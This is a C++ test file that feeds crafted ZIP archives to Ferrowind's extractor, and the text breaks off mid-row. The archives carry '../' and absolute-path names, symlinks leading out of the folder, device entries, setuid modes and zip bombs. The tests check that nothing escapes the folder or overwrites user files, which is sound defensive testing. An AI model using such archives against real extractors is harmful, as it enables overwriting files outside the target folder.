// Whatever a server sends and whatever an archive holds: the outcome is the
// one the user should see, nothing is written outside the chosen folder, and
// the user's own files there stay as they were. Each table's rows are tallied
// and the figures printed at the end.
#include "app/ferrowind.h"
#include "app/outside_text.h"
#include "archive/zip_archive.h"
#include "project_list/project_records.h"
#include "tests/support/bounds.h"
#include "tests/support/files.h"
#include "tests/support/gui.h"
#include "tests/support/https_server.h"
#include "tests/support/zip_builder.h"
#include "tests/support/window_parts.h"
#include "app/progress_bar.h"

#include <QLabel>
#include <QLineEdit>
#include <QProcess>
#include <QPushButton>
#include <QTemporaryDir>
#include <QTest>

#include <curl/curl.h>
#include <zlib.h>
#include <dirent.h>
#include <fcntl.h>
#include <sys/resource.h>
#include <sys/stat.h>
#include <time.h>
#include <unistd.h>

#include <filesystem>
#include <fstream>
#include <map>
#include <sstream>

using namespace test_support;
namespace fs = std::filesystem;

namespace {

// ------------------------------------------------------------------ the scene

// Everything below `root`: kind, rights and content (or link target).
std::map<std::string, std::string> state_of(const fs::path& root, const fs::path& skip = {})
{
    std::map<std::string, std::string> state;
    // symlink_status() looks at the root itself and not at what it may point to. A root that is
    // not there gives an empty map, so it compares as having nothing in it.
    if (!fs::exists(fs::symlink_status(root)))
        return state;
    // By default this iterator does not enter folders through symbolic links, so a link leading
    // out of the tree is recorded as a link and what lies behind it is not walked.
    for (auto it = fs::recursive_directory_iterator(root); it != fs::recursive_directory_iterator(); ++it) {
        // The skipped folder gets no entry of its own, and ending the recursion leaves out all
        // below it. Without that call everything inside it would still be listed.
        if (!skip.empty() && it->path() == skip) {
            it.disable_recursion_pending();
            continue;
        }
        // lstat() describes a link and not its target. The mode goes in whole, type bits and
        // rights, so a chmod alone makes two states differ even where the content is the same.
        struct stat st {};
        ::lstat(it->path().c_str(), &st);
        std::string what = std::to_string(st.st_mode) + ":";
        if (S_ISREG(st.st_mode))
            what += read_file(it->path());
        else if (S_ISLNK(st.st_mode))
            what += fs::read_symlink(it->path()).string();
        state[it->path().lexically_relative(root).string()] = what;
    }
    return state;
}

// A destination with files of the user's in it, inside a folder that also
// holds things the extraction must never touch.
struct Scene {
    // Members are initialised in the order they are declared: top is read from temp, and dest from
    // top. Moving temp further down would build both paths from an object that does not exist yet.
    QTemporaryDir temp;
    fs::path top = temp.path().toStdString();
    fs::path dest = top / "dest";
    std::map<std::string, std::string> outside_before;
    std::map<std::string, std::string> mine_before;

    // Below the system's folder for temporary files, or below `base`.
    explicit Scene(const QString& base = QString())
        : temp(base.isEmpty() ? QTemporaryDir() : QTemporaryDir(base + QStringLiteral("/scene-XXXXXX")))
    {
        // Around dest lie a folder that a link could lead into and a file that could be
        // overwritten. dest itself starts with three entries, mine.txt, repo-master and
        // repo-master/local.cfg, the three that network_faults() counts after a failed download.
        fs::create_directories(top / "outside" / "deep");
        write_file(top / "outside" / "secret", "keep out");
        write_file(top / "victim", "original");
        fs::create_directories(dest / "repo-master");
        write_file(dest / "mine.txt", "my notes");
        write_file(dest / "repo-master" / "local.cfg", "my settings");
        // Taken last, once every file is in place, since later calls of outside() and mine() are
        // compared with these two maps.
        outside_before = outside();
        mine_before = mine();
    }
    // By chmod and rm, which walk trees of any depth: an extractor that let
    // one through must still leave nothing behind.
    ~Scene()
    {
        // Rights come first: a folder without write or search permission would keep rm from
        // emptying it. Members are destroyed after this body, so temp finds its folder already
        // gone.
        QProcess::execute(QStringLiteral("chmod"), {QStringLiteral("-R"), QStringLiteral("u+rwx"), temp.path()});
        QProcess::execute(QStringLiteral("rm"), {QStringLiteral("-rf"), temp.path()});
    }

    std::map<std::string, std::string> outside() const { return state_of(top, dest); }
    // A missing file is stored as '<gone>' and not left out, so the map keeps both names and a
    // deletion shows as a difference just as changed content does.
    std::map<std::string, std::string> mine() const
    {
        std::map<std::string, std::string> files;
        for (const char* name : {"mine.txt", "repo-master/local.cfg"})
            files[name] = fs::exists(dest / name) ? read_file(dest / name) : "<gone>";
        return files;
    }

    // Links put there before the extraction, by the row itself.
    std::vector<fs::path> planted;

    // Problems with the destination that no input may cause.
    QStringList harm() const
    {
        QStringList found;
        if (outside() != outside_before)
            found << QStringLiteral("something outside the folder changed");
        if (mine() != mine_before)
            found << QStringLiteral("a file of the user's changed");
        // With the destination gone there is nothing to walk, and the loss has already been noted
        // through mine().
        if (!fs::exists(dest))
            return found;
        // inspect() takes this descriptor over and closes it, so it is not closed here. Should
        // open() fail, fdopendir() gets -1 and the walk ends at once.
        const int root = ::open(dest.c_str(), O_RDONLY | O_DIRECTORY | O_CLOEXEC);
        inspect(root, dest, found, 0);
        return found;
    }

    // By folder descriptor, so that paths longer than PATH_MAX are seen too.
    void inspect(int dir, const fs::path& where, QStringList& found, std::size_t depth) const
    {
        // No archive may make a tree deeper than the extractor's limit; this walk stops there.
        if (depth > extract::MAX_DEPTH + 1) {
            // dest is depth 0 and each folder below adds one. This way out comes before
            // fdopendir(), so the descriptor still has to be closed by hand.
            found << QStringLiteral("folders deeper than %1 at ").arg(extract::MAX_DEPTH) +
                         QString::fromStdString(where.string()).left(200);
            ::close(dir);
            return;
        }
        // From here the stream owns the descriptor, and closedir() after the loop closes both. The
        // calls below may use the descriptor as long as the stream is open.
        DIR* listing = ::fdopendir(dir);
        if (!listing)
            return;
        while (const dirent* d = ::readdir(listing)) {
            const std::string name = d->d_name;
            if (name == "." || name == "..")
                continue;
            struct stat st {};
            // Looked up relative to the open folder, so the kernel gets a single name however long
            // the whole path is, and a link is described as itself.
            if (::fstatat(dir, name.c_str(), &st, AT_SYMLINK_NOFOLLOW) != 0)
                continue;
            const fs::path path = where / name;
            const QString shown = QString::fromStdString(path.string()).left(200);
            if (!S_ISREG(st.st_mode) && !S_ISDIR(st.st_mode) && !S_ISLNK(st.st_mode))
                found << QStringLiteral("special file ") + shown;
            // The row 'setuid and sticky' asks for all three bits: its file has mode 06755 and its
            // folder 01777. A mode kept just as the archive gives it is caught here.
            if (st.st_mode & (S_ISUID | S_ISGID | S_ISVTX))
                found << QStringLiteral("set-id or sticky bit on ") + shown;
            // Links that the row planted itself are not judged. The comparison is by full path, so
            // a setup has to record the same path it created.
            if (S_ISLNK(st.st_mode) && std::find(planted.begin(), planted.end(), path) == planted.end()) {
                char target[4096] = {};
                // readlinkat() adds no terminator and returns the length, so the string is built
                // from that count. A failed read gives an empty text, which is reported below as
                // leading out.
                const ssize_t n = ::readlinkat(dir, name.c_str(), target, sizeof target - 1);
                const fs::path text(std::string(target, n > 0 ? static_cast<std::size_t>(n) : 0));
                // Worked out as text, without following anything: repo-master/out pointing at
                // ../../outside becomes ../outside and is reported, while repo-master/x pointing
                // at ../y becomes y, which stays below the destination.
                const fs::path resolved = (path.parent_path().lexically_relative(dest) / text).lexically_normal();
                if (text.empty() || text.is_absolute() || resolved.string().rfind("..", 0) == 0)
                    found << QStringLiteral("link leading out: ") + shown;
            }
            if (S_ISDIR(st.st_mode)) {
                // The new descriptor belongs to the nested call, which closes it. This folder's
                // own stays open meanwhile, so a walk needs one descriptor for each level.
                const int child = ::openat(dir, name.c_str(), O_RDONLY | O_DIRECTORY | O_NOFOLLOW | O_CLOEXEC);
                if (child >= 0)
                    inspect(child, path, found, depth + 1);
            }
        }
        ::closedir(listing);
    }
};

// Figures for one table. Changes outside and lost files are counted apart from survived, so the
// summary shows what kind of damage a failed row did.
struct Tally {
    int tried = 0;
    int survived = 0;
    int outside = 0;
    int lost = 0;
    // For tests whose scene is at hand in this process. hostile_archives() adds up its tally
    // itself, because a row run in a child process leaves only its findings behind. Each
    // comparison adds 0 or 1.
    void count(const Scene& scene, bool as_expected)
    {
        ++tried;
        survived += as_expected;
        outside += scene.outside() != scene.outside_before;
        lost += scene.mine() != scene.mine_before;
    }
};

// One map for the whole run: every row is a separate call of its test function, so the counts must
// live outside it. Using a name for the first time makes a tally of zeros.
std::map<QString, Tally>& tallies()
{
    static std::map<QString, Tally> all;
    return all;
}

// ---------------------------------------------------------------- archives

using Setup = std::function<void(Scene&)>;

struct ArchiveCase {
    // Q_DECLARE_METATYPE asks for a default constructor, which declaring the other one would take
    // away.
    ArchiveCase() = default;
    ArchiveCase(QByteArray bytes, std::string failure = {}, std::map<std::string, char> kinds = {}, Setup before = {})
        : data(std::move(bytes)), error(std::move(failure)), expect(std::move(kinds)), setup(std::move(before))
    {
    }

    QByteArray data;
    std::string error;                   // start of the failure text; empty: extraction succeeds
    std::map<std::string, char> expect;  // path below dest -> 'f', 'd', 'l' or '-' (absent)
    Setup setup;
    extract::Strategy strategy = extract::Strategy::automatic;
    std::map<std::string, std::string> contents;    // files below dest that hold exactly this
    std::map<std::string, std::uintmax_t> at_most;  // files below dest no larger than this
    std::uint64_t memory = 0;  // the most the extraction may add to resident memory; 0: not measured
    // Where set, the extraction may take at most SLOWER times the CPU time of
    // this archive of plain files of the same bytes, in the same run: a check
    // that is not linear in its input takes hundreds of times as long, and a
    // ratio of CPU times rides out a slow or busy machine where a time would not.
    QByteArray as_fast_as;
    // Bytes and file slots of a small file system of its own, which the row runs on.
    std::optional<std::pair<std::uint64_t, std::uint64_t>> small_disk;
    std::string own_folder;  // as the program asks: the repository's name
    std::string top_folder;  // and the top folder the host gives its archive
    std::string below;       // extracted into this folder below dest, where set
    std::string says;        // a part the failure text holds
};

// Links are tested before folders, on a status that does not follow them, so a link to a folder
// gives 'l' and a dangling link is still seen. Devices, FIFOs and sockets come out as '?'.
char kind(const fs::path& p)
{
    const auto s = fs::symlink_status(p);
    if (!fs::exists(s))
        return '-';
    return fs::is_symlink(s) ? 'l' : fs::is_directory(s) ? 'd' : fs::is_regular_file(s) ? 'f' : '?';
}

QByteArray zip_of(const std::vector<ZipEntry>& entries, const ZipOptions& options = {})
{
    return QByteArray::fromStdString(build_zip(entries, options));
}

// Works on its own copy and hands it back, so an entry can be altered in the middle of a row's
// braces.
ZipEntry with(ZipEntry e, const std::function<void(ZipEntry&)>& change)
{
    change(e);
    return e;
}

// The same entries as plain files: links as files holding their targets.
QByteArray plain_files_of(std::vector<ZipEntry> entries)
{
    for (ZipEntry& e : entries)
        if ((e.mode & 0170000) == 0120000)
            e.mode = 0100644;
    return zip_of(entries);
}

std::string gzip(const std::string& data)
{
    z_stream z{};
    // Window bits of 31 are zlib's largest window, 15, and 16 more to ask for a gzip header and
    // trailer in place of zlib's own.
    deflateInit2(&z, 6, Z_DEFLATED, 31, 8, Z_DEFAULT_STRATEGY);
    // deflateBound() gives the most the output can take, so one deflate() with Z_FINISH reaches
    // the end and no loop is needed. total_out then says how much of the buffer is used.
    std::string out(deflateBound(&z, static_cast<uLong>(data.size())) + 32, '\0');
    z.next_in = reinterpret_cast<Bytef*>(const_cast<char*>(data.data()));
    z.avail_in = static_cast<uInt>(data.size());
    z.next_out = reinterpret_cast<Bytef*>(out.data());
    z.avail_out = static_cast<uInt>(out.size());
    deflate(&z, Z_FINISH);
    out.resize(z.total_out);
    deflateEnd(&z);
    return out;
}

// What a row came to: whether it went as expected, and what went wrong.
struct Outcome {
    QStringList wrong;  // empty: as expected
    QStringList harm;
    // Kept as flags beside the texts in harm, since the tally counts these two kinds of damage
    // separately and a child process can pass each back as one digit.
    bool outside_changed = false;
    bool lost = false;
};

// AddressSanitizer pads every block and keeps freed ones for a while: what
// it makes resident is not the program's. The budget holds in the plain build.
#if defined(__SANITIZE_ADDRESS__)
constexpr bool MEMORY_IS_THE_PROGRAMS = false;
#elif defined(__has_feature)
#if __has_feature(address_sanitizer)
// The test is nested because a compiler without __has_feature could not parse it in the same
// condition as the check that it exists. The value also decides TIME_SCALE.
constexpr bool MEMORY_IS_THE_PROGRAMS = false;
#else
constexpr bool MEMORY_IS_THE_PROGRAMS = true;
#endif
#else
constexpr bool MEMORY_IS_THE_PROGRAMS = true;
#endif

// The sanitized build, unoptimised, takes up to ten times as long.
constexpr double TIME_SCALE = MEMORY_IS_THE_PROGRAMS ? 1 : 8;

// The sanitized build slows our own path walks far more than zlib's
// inflation, which dominates the plain files.
constexpr double SLOWER = MEMORY_IS_THE_PROGRAMS ? 20 : 100;

// The CPU time of all of this process's threads: the work done, which a
// busy machine stretches far less than it stretches the wall clock.
double cpu_seconds()
{
    timespec t{};
    ::clock_gettime(CLOCK_PROCESS_CPUTIME_ID, &t);
    return static_cast<double>(t.tv_sec) + static_cast<double>(t.tv_nsec) / 1e9;
}

// CPU seconds to extract `data` into a fresh folder of its own.
double seconds_to_extract(const QByteArray& data)
{
    QTemporaryDir dir;
    const double before = cpu_seconds();
    extract::ByteBuffer buffer;
    buffer.append({data.constData(), static_cast<std::size_t>(data.size())});
    extract::ZipArchive(buffer).extract_to(dir.path().toStdString(), extract::ExtractOptions());
    return cpu_seconds() - before;
}

Outcome run_archive_case(const ArchiveCase& c, Scene& scene)
{
    if (c.setup)
        c.setup(scene);
    scene.outside_before = scene.outside();  // a setup may add its link
    QString said;
    std::optional<std::uint64_t> grew;
    const double cpu_before = cpu_seconds();
    try {
        test_support::PeakMemory peak;
        extract::ByteBuffer buffer;
        buffer.append({c.data.constData(), static_cast<std::size_t>(c.data.size())});
        extract::ZipArchive archive(buffer);
        extract::ExtractOptions options;
        options.strategy = c.strategy;
        options.own_folder = c.own_folder;
        options.top_folder = c.top_folder;
        try {
            archive.extract_to((c.below.empty() ? scene.dest : scene.dest / c.below).string(), options);
        } catch (const extract::ExtractError&) {
            grew = peak.growth();
            throw;
        }
        grew = peak.growth();
    } catch (const extract::ExtractError& e) {
        said = QString::fromUtf8(e.what());
    }
    const double seconds = cpu_seconds() - cpu_before;
    Outcome o;
    if (!c.as_fast_as.isEmpty()) {
        const double plain = seconds_to_extract(c.as_fast_as);
        // A second more for the ratio of two short times.
        if (seconds > SLOWER * plain + 1)
            o.wrong << QStringLiteral("took %1 s of CPU time, the plain files of its size %2 s").arg(seconds).arg(plain);
    }
    const QString error = QString::fromStdString(c.error);
    if (error.isEmpty() ? !said.isEmpty() : !said.startsWith(error))
        o.wrong << QStringLiteral("said: ") + said;
    else if (!said.contains(QString::fromStdString(c.says)))
        o.wrong << QStringLiteral("said: ") + said;
    for (const auto& [path, k] : c.expect) {
        if (kind(scene.dest / path) != k)
            o.wrong << QString::fromStdString(path) + QStringLiteral(" is not '%1'").arg(QLatin1Char(k));
    }
    for (const auto& [path, text] : c.contents) {
        if (kind(scene.dest / path) != 'f' || read_file(scene.dest / path) != text)
            o.wrong << QString::fromStdString(path) + QStringLiteral(" does not hold what its entry does");
    }
    for (const auto& [path, size] : c.at_most) {
        std::error_code ec;
        if (fs::file_size(scene.dest / path, ec) > size && !ec)
            o.wrong << QString::fromStdString(path) + QStringLiteral(" holds more than %1 bytes").arg(size);
    }
    if (c.memory && grew)
        qInfo("MEMORY grew by %.1f MiB, of at most %.1f MiB", static_cast<double>(*grew) / (1 << 20),
              static_cast<double>(c.memory) / (1 << 20));
    if (c.memory && MEMORY_IS_THE_PROGRAMS && (!grew || *grew > c.memory))
        o.wrong << (grew
                        ? QStringLiteral("memory grew by %1 MiB, more than %2 MiB").arg(*grew >> 20).arg(c.memory >> 20)
                        : QStringLiteral("peak memory cannot be measured here"));
    o.harm = scene.harm();
    o.outside_changed = scene.outside() != scene.outside_before;
    o.lost = scene.mine() != scene.mine_before;
    return o;
}

// ---------------------------------------------------------------- the window

class WindowScene {
public:
    // `api` answers the API, the owner's list first of all; without it the
    // list is empty.
    explicit WindowScene(HttpsServer::Handler archive, Certificate certificate = Certificate::Valid,
                         HttpsServer::Handler api = {})
        : server(
              [archive, api](const Request& r, Connection& c) {
                  if (r.host == "api.github.com" && api)
                      api(r, c);
                  else if (r.host == "api.github.com")
                      c.respond(200, "[]");
                  else
                      archive(r, c);
              },
              certificate),
          window(std::make_unique<Ferrowind>(server.transport()))
    {
        window->install_path = QByteArray::fromStdString(scene.dest.string());
        window->show();
    }
    ~WindowScene() { retire(window); }

    // Goes through the entry and the button as a user would. The outcome is not known when this
    // returns, so callers wait for a box and for the label.
    void download(const QString& address)
    {
        window->repo_entry->setText(address);
        button(window->tab_github, QStringLiteral("Download"))->click();
    }

    // Presses the first card's Download once the list shows it.
    bool download_first_card()
    {
        if (!wait_until([&] { return !cards_of(*window).isEmpty(); }))
            return false;
        cards_of(*window).front()->findChild<QPushButton*>()->click();
        return true;
    }

    // The order matters: the window is built from the server's transport, and members are
    // destroyed from the last to the first, so the window goes before the server and the scene's
    // files go last.
    Scene scene;
    DialogAnswerer answers;
    HttpsServer server;
    std::unique_ptr<Ferrowind> window;
};

// The characters that may not reach a box as they are: they break lines,
// turn text around or hide. Line breaks of the program's own are counted
// apart.
QStringList hidden_characters(const QString& text)
{
    QStringList found;
    for (qsizetype i = 0; i < text.size(); ++i) {
        char32_t c = text[i].unicode();
        if (text[i].isHighSurrogate() && i + 1 < text.size() && text[i + 1].isLowSurrogate())
            c = QChar::surrogateToUcs4(text[i], text[i + 1]);
        if (c == '\n')
            continue;
        const auto category = QChar::category(c);
        if (category == QChar::Other_Control || category == QChar::Other_Format || category == QChar::Separator_Line ||
            category == QChar::Separator_Paragraph || category == QChar::Other_Surrogate)
            found << QStringLiteral("U+%1 at %2").arg(static_cast<uint>(c), 4, 16, QLatin1Char('0')).arg(i);
        if (c > 0xffff)
            ++i;
    }
    return found;
}

}  // namespace

// Needed for a table column of this type and for QFETCH to read it back. The macro specialises a
// Qt template, so it has to stand outside the unnamed namespace.
Q_DECLARE_METATYPE(ArchiveCase)
Q_DECLARE_METATYPE(test_support::Certificate)

class HostileTest : public QObject {
    Q_OBJECT

private Q_SLOTS:
    void initTestCase()
    {
        QCOMPARE(curl_global_init(CURL_GLOBAL_DEFAULT), CURLE_OK);
        // Trees a thousand folders deep are walked with a descriptor a level.
        rlimit files{};
        QCOMPARE(::getrlimit(RLIMIT_NOFILE, &files), 0);
        // The soft limit is raised as far as the hard one, which needs no privilege. inspect() is
        // what uses the descriptors up.
        files.rlim_cur = files.rlim_max;
        QCOMPARE(::setrlimit(RLIMIT_NOFILE, &files), 0);
    }

    // Runs once after all the rows, when the tallies are complete. A skipped row is not in them,
    // since QSKIP leaves hostile_archives() before it counts.
    void cleanupTestCase()
    {
        for (const auto& [what, t] : tallies())
            qInfo("RELIABILITY %s: %d cases tried, %d survived, %d wrote outside the folder, %d lost user files",
                  qPrintable(what), t.tried, t.survived, t.outside, t.lost);
    }

    void hostile_archives_data()
    {
        QTest::addColumn<ArchiveCase>("c");
        const auto file = [](std::string name, std::string data = "x") {
            return file_entry(std::move(name), std::move(data));
        };
        auto add = [](const std::string& row, ArchiveCase c) { QTest::newRow(row.c_str()) << c; };
        ZipOptions zip64;
        zip64.zip64 = true;
        ZipOptions prefixed;
        prefixed.prefix = std::string(4096, '#');
        ZipOptions no_end;
        no_end.omit_end = true;

        add("climbing ../", {zip_of({file("../escape")}), {}, {{"escape", 'f'}}, {}});
        add("climbing a/../../", {zip_of({file("a/../../escape")}), {}, {{"a/escape", 'f'}}, {}});
        add("absolute path", {zip_of({file("/etc/passwd-like")}), {}, {{"etc/passwd-like", 'f'}}, {}});
        add("drive letter", {zip_of({file("C:/Windows/x")}), {}, {{"Windows/x", 'f'}}, {}});
        add("NUL inside a name", {zip_of({file(std::string("ok\0/../../../escape", 19))}), {}, {{"ok", 'f'}}, {}});
        add("component of 300 bytes",
            {zip_of({file("repo-master/" + std::string(300, 'n'))}), "Entry name too long", {}, {}});
        std::string long_path = "repo-master";
        while (long_path.size() < 6 * 1024)
            long_path += "/" + std::string(100, 'p');
        add("path of 6 KB",
            {zip_of({file(long_path + "/end")}), "Entry name too long", {{long_path.substr(0, 112), '-'}}, {}});
        add("link out, then a file through it",
            {zip_of({link_entry("repo-master/out", "../../outside"), file("repo-master/out/secret", "owned")}),
             "Cannot create folder 'repo-master/out' for 'repo-master/out/secret'",
             {{"repo-master/out", 'f'}},
             {}});
        add("link out, then a folder through it",
            {zip_of({link_entry("repo-master/out", "/tmp"), folder_entry("repo-master/out/deep/")}),
             "Cannot create folder",
             {{"repo-master/out", 'f'}},
             {}});
        add("link already in the folder, file through it", {zip_of({file("planted/secret", "owned")}),
                                                            "Refusing to write through the symbolic link 'planted'",
                                                            {},
                                                            [](Scene& s) {
                                                                fs::create_directory_symlink(s.top / "outside",
                                                                                             s.dest / "planted");
                                                                s.planted.push_back(s.dest / "planted");
                                                            }});
        add("link already in the folder, replaced by a file",
            {zip_of({file("planted", "mine now")}), {}, {{"planted", 'f'}}, [](Scene& s) {
                 fs::create_symlink(s.top / "victim", s.dest / "planted");
             }});
        add("hard link already in the folder, replaced",
            {zip_of({file("linked", "new")}), {}, {{"linked", 'f'}}, [](Scene& s) {
                 fs::create_hard_link(s.top / "victim", s.dest / "linked");
             }});
        add("character device", {zip_of({file_entry("dev/null-like", "", 020666), file("after")}),
                                 {},
                                 {{"dev/null-like", '-'}, {"after", 'f'}},
                                 {}});
        add("block device", {zip_of({file_entry("disk", "", 060600), file("after")}), {}, {{"after", 'f'}}, {}});
        add("FIFO", {zip_of({file_entry("pipe", "", 010644), file("after")}), {}, {{"after", 'f'}}, {}});
        add("setuid and sticky", {zip_of({file_entry("tool", "#!/bin/sh\n", 0106755), folder_entry("tmp/", 041777)}),
                                  {},
                                  {{"tool", 'f'}, {"tmp", 'd'}},
                                  {}});
        add("same name twice", {zip_of({file("twice", "first"), file("twice", "second")}), {}, {{"twice", 'f'}}, {}});
        add("file, then folder of that name", {zip_of({file("both", "file"), folder_entry("both/")}),
                                               "Cannot create folder 'both': a file of that name",
                                               {{"both", 'f'}},
                                               {}});
        add("folder, then file of that name", {zip_of({folder_entry("both/"), file("both", "file")}),
                                               "Cannot replace the folder 'both' with a file",
                                               {{"both", 'd'}},
                                               {}});
        add("UTF-8 flag on invalid UTF-8",
            {zip_of({with(file("bad\xff\xfe"), [](ZipEntry& e) { e.utf8 = true; })}), "Cannot read", {}, {}});
        add("code page 437 name", {zip_of({file("\x81"
                                                "ber")}),
                                   {},
                                   {{"\xc3\xbc"
                                     "ber",
                                     'f'}},
                                   {}});
        add("Info-ZIP Unicode path field",
            {zip_of({with(file("plain"),
                          [](ZipEntry& e) { e.extra = unicode_path_extra("plain", "r\xc3\xa9sum\xc3\xa9"); })}),
             {},
             {{"r\xc3\xa9sum\xc3\xa9", 'f'}},
             {}});
        add("ZIP64", {zip_of({folder_entry("z/"), file("z/a", "zip64 data")}, zip64), {}, {{"z/a", 'f'}}, {}});
        add("data descriptors", {zip_of({with(file("dd", "described"),
                                              [](ZipEntry& e) {
                                                  e.data_descriptor = true;
                                                  e.deflate = true;
                                              })}),
                                 {},
                                 {{"dd", 'f'}},
                                 {}});
        add("data prepended", {zip_of({file("after-prefix")}, prefixed), {}, {{"after-prefix", 'f'}}, {}});
        add("bad CRC", {zip_of({with(file("crc", "content"), [](ZipEntry& e) { e.bad_crc = true; })}),
                        "Cannot extract 'crc'",
                        {},
                        {}});
        // Known from the headers: nothing is made, not even the files before it.
        add("encrypted entry after a plain one",
            {zip_of({file("plain"), with(file("secret", "xxxx"), [](ZipEntry& e) { e.encrypted_flag = true; })}),
             "'secret' is encrypted; encrypted archives are not supported",
             {{"plain", '-'}, {"secret", '-'}},
             {}});
        add("AES-encrypted entry", {zip_of({with(file("m", "xxxx"), [](ZipEntry& e) { e.method_override = 99; })}),
                                    "'m' is encrypted; encrypted archives are not supported",
                                    {{"m", '-'}},
                                    {}});
        add("unknown method after a plain file",
            {zip_of({file("plain"), with(file("odd", "xxxx"), [](ZipEntry& e) { e.method_override = 77; })}),
             "'odd' uses compression method 77, which Ferrowind cannot read",
             {{"plain", '-'}, {"odd", '-'}},
             {}});
        add("empty archive", {zip_of({}), {}, {}, {}});
        add("end record missing", {zip_of({file("cut")}, no_end), "Not a ZIP archive", {{"cut", '-'}}, {}});
        add("not an archive at all", {QByteArray("<html>Sign in</html>"), "Not a ZIP archive", {}, {}});
        std::vector<ZipEntry> bomb = {folder_entry("bomb/")};
        for (int i = 0; i < 16; ++i)
            bomb.push_back(with(file("bomb/" + std::to_string(i), std::string(4096, '0')), [](ZipEntry& e) {
                e.deflate = true;
                e.declared_size = std::uint64_t{1} << 44;
            }));
        add("zip bomb", {zip_of(bomb, zip64), "Not enough space in", {{"bomb", '-'}}, {}});

        // Resources: every entry is held to the size it declares, names to
        // the system's limits, memory to the archive's size, and the space
        // check counts every folder that will exist.
        using extract::Strategy;
        const auto over = [](std::string name, std::uint64_t declared, std::uint64_t holds) {
            ZipEntry e = file_entry(std::move(name), "");
            e.deflated = deflated_zeros(holds);
            e.declared_size = declared;
            return e;
        };
        const std::pair<const char*, Strategy> one_or_side[] = {{"one by one", Strategy::one_by_one},
                                                                {"side by side", Strategy::side_by_side}};
        for (const auto& [label, strategy] : one_or_side) {
            ArchiveCase c{zip_of({folder_entry("ov-master/"), over("ov-master/z", 100, 512 << 20)}),
                          "'ov-master/z' holds more than the 100 bytes its archive entry declares",
                          {{"ov-master/z", 'f'}}};
            c.strategy = strategy;
            c.at_most = {{"ov-master/z", 100}};
            add(std::string("declared 100 bytes, inflates to 512 MiB, ") + label, c);
        }
        const std::pair<const char*, Strategy> one_or_readers[] = {{"one by one", Strategy::one_by_one},
                                                                   {"readers and writers",
                                                                    Strategy::readers_and_writers}};
        for (const auto& [label, strategy] : one_or_readers) {
            ArchiveCase c{zip_of({with(file("ov-master/s", std::string(1 << 20, 's')),
                                       [](ZipEntry& e) { e.declared_size = 100; })}),
                          "'ov-master/s' holds more than the 100 bytes"};
            c.strategy = strategy;
            c.at_most = {{"ov-master/s", 100}};
            add(std::string("declared 100 bytes, stores a MiB, ") + label, c);
        }
        {
            // libarchive 3.6.2 compares sizes modulo 2^32, and only at the end.
            ArchiveCase c{zip_of({over("ov-master/w", 100, (std::uint64_t{1} << 32) + 100)}),
                          "'ov-master/w' holds more than the 100 bytes"};
            c.at_most = {{"ov-master/w", 100}};
            add("declared 100 bytes, inflates to 4 GiB and 100", c);
        }
        {
            std::vector<ZipEntry> small;
            for (int i = 0; i < 200; ++i)
                small.push_back(over("pf-master/f" + std::to_string(i), 100, 1 << 20));
            ZipOptions script;
            script.prefix = "#!/bin/sh\nexit 0\n";
            ArchiveCase c{zip_of(small, script), "'pf-master/f0' holds more than the 100 bytes"};
            c.strategy = Strategy::readers_and_writers;
            c.at_most = {{"pf-master/f0", 100}};
            c.memory = static_cast<std::uint64_t>(c.data.size()) + (std::uint64_t{64} << 20);
            add("bytes in front, small files each inflating past what they declare", c);
        }
        {
            std::vector<ZipEntry> long_names;
            std::string folders;
            while (folders.size() < 65500)
                folders += "a/";
            for (int i = 0; i < 64; ++i)
                long_names.push_back(file("ln-master/" + folders + std::to_string(i)));
            ArchiveCase c{zip_of(long_names), "Entry name too long: 'ln-master/a/a/a", {{"ln-master", '-'}}};
            c.memory = static_cast<std::uint64_t>(c.data.size()) + (std::uint64_t{64} << 20);
            add("64 names of 64 KiB, folders of one letter", c);
        }
        const auto deep = [](const std::string& top, int folders) {
            std::string name = top;
            for (int i = 0; i < folders; ++i)
                name += "d/";
            return name;
        };
        add("a name 1001 folders deep", {zip_of({file(deep("dp-master/", 1000) + "f")}),
                                         "Entry name too long: 'dp-master/d/d",
                                         {{"dp-master", '-'}}});
        {
            // Six chains of folders, so that the tree is quick to check and remove.
            std::vector<ZipEntry> files;
            for (int i = 0; i < 60; ++i)
                files.push_back(
                    file(deep("dp-master/f" + std::to_string(i % 6) + "/", 909) + std::to_string(i), "deep"));
            ArchiveCase c{zip_of(files), {}};
            c.contents = {{deep("dp-master/f5/", 909) + "59", "deep"}};
            c.memory = static_cast<std::uint64_t>(c.data.size()) + (std::uint64_t{64} << 20);
            add("60 files 910 folders deep", c);
        }
        {
            std::vector<ZipEntry> files;
            for (int i = 0; i < 20; ++i)
                files.push_back(file(deep("sd-master/f" + std::to_string(i) + "/", 149) + "x"));
            ArchiveCase c{zip_of(files), "Not enough space in", {{"sd-master", '-'}}};
            c.small_disk = {{std::uint64_t{64} << 20, 1000}};
            add("20 files 150 folders deep on a file system with 1000 file slots", c);
        }
        {
            const auto utf8 = [](ZipEntry e) {
                e.utf8 = true;
                return e;
            };
            ArchiveCase c{zip_of({utf8(file("cf-master/caf\xc3\xa9.txt", "composed")),
                                  utf8(file("cf-master/cafe\xcc\x81.txt", "decomposed"))}),
                          {}};
            c.contents = {{"cf-master/caf\xc3\xa9.txt", "composed"}, {"cf-master/cafe\xcc\x81.txt", "decomposed"}};
            add("caf\xc3\xa9.txt composed and decomposed in one folder", c);
        }
        const std::vector<ZipEntry> z64_tree = {folder_entry("z64-master/"), file("z64-master/a", "zip64 data")};
        {
            ZipOptions script = zip64;
            script.prefix = "#!/bin/sh\nexit 0\n";
            add("ZIP64 archive behind a shell script", {zip_of(z64_tree, script), {}, {{"z64-master/a", 'f'}}});
        }
        {
            // The locator still points at the ZIP64 end record, further on.
            std::string z = build_zip(z64_tree, zip64);
            const std::size_t end64 = z.rfind(std::string("PK\x06\x06", 4));
            z.insert(end64, std::string(64, '\0'));
            const std::size_t locator = z.rfind(std::string("PK\x06\x07", 4));
            z[locator + 8] = static_cast<char>(static_cast<unsigned char>(z[locator + 8]) + 64);
            add("gap before the ZIP64 end record", {QByteArray::fromStdString(z), {}, {{"z64-master/a", 'f'}}});
        }
        {
            ZipOptions commented = zip64;
            commented.comment = std::string("PK\x06\x06", 4) + std::string(60, '\0') + "PK\x05\x06";
            add("ZIP64 records' signatures inside the archive comment",
                {zip_of(z64_tree, commented), {}, {{"z64-master/a", 'f'}}});
        }
        {
            // The second directory record points at the first entry's local header.
            std::string z = build_zip({file("dup-master/a", "first"), file("dup-master/b", "second")});
            const std::size_t second = z.rfind(std::string("PK\x01\x02", 4));
            for (int i = 0; i < 4; ++i)
                z[second + 42 + static_cast<std::size_t>(i)] = 0;
